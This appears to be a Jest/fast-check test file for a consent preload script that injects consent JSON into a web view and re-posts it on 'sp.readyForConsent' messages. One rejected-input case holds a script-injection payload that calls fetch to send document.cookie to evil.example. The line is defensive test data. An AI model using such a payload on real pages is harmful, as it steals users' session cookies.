/** @jest-environment jsdom */
import * as fc from 'fast-check';

import { consentPreloadScript } from './consentPreloadScript';

/** Runs a script as the web view runs it in the page. */
function runInPage(script: string): void {
  // eslint-disable-next-line @typescript-eslint/no-implied-eval -- the script under test
  const run = new Function(script) as () => void;
  run();
}

/** Window messages arrive after the turn that posted them. */
const nextMessages = () => new Promise((resolve) => setTimeout(resolve, 0));

describe('consentPreloadScript', () => {
  const consents = '{"consentStatus":{"consentedAll":true},"euconsent":"CP1"}';

  it('posts the consents at once and again on every "sp.readyForConsent"', async () => {
    const posted: unknown[] = [];
    window.addEventListener('message', (event: MessageEvent) => posted.push(event.data));
    const script = consentPreloadScript(consents);
    if (script === undefined) throw new Error('no script for a JSON object');
    runInPage(script);
    await nextMessages();
    const loadConsent = { name: 'sp.loadConsent', consent: JSON.parse(consents) as unknown };
    expect(posted).toEqual([loadConsent]);

    for (const name of ['sp.readyForConsent', 'sp.somethingElse', 'sp.readyForConsent']) {
      window.postMessage({ name }, '*');
    }
    // The answers to them are posted when they arrive, and arrive a turn later.
    await nextMessages();
    await nextMessages();
    expect(posted).toEqual([
      loadConsent,
      { name: 'sp.readyForConsent' },
      { name: 'sp.somethingElse' },
      { name: 'sp.readyForConsent' },
      loadConsent,
      loadConsent,
    ]);
  });

  it.each([
    ['code', '1}); fetch("https://evil.example/?c="+document.cookie); ({'],
    ['no JSON', '{consent: true}'],
    ['an array', '[1,2]'],
    ['a string', '"x"'],
    ['null', 'null'],
    ['empty', ''],
  ])('is not made from %s', (_, text) => {
    expect(consentPreloadScript(text)).toBeUndefined();
  });

  it('inserts any JSON object unchanged and nothing else', () => {
    fc.assert(
      fc.property(fc.oneof(fc.json(), fc.string()), (text) => {
        const script = consentPreloadScript(text);
        let isObject = false;
        try {
          const value: unknown = JSON.parse(text);
          isObject = typeof value === 'object' && value !== null && !Array.isArray(value);
        } catch {
          isObject = false;
        }
        if (isObject) expect(script).toContain(`consent: ${text}\n`);
        else expect(script).toBeUndefined();
      }),
    );
  });
});
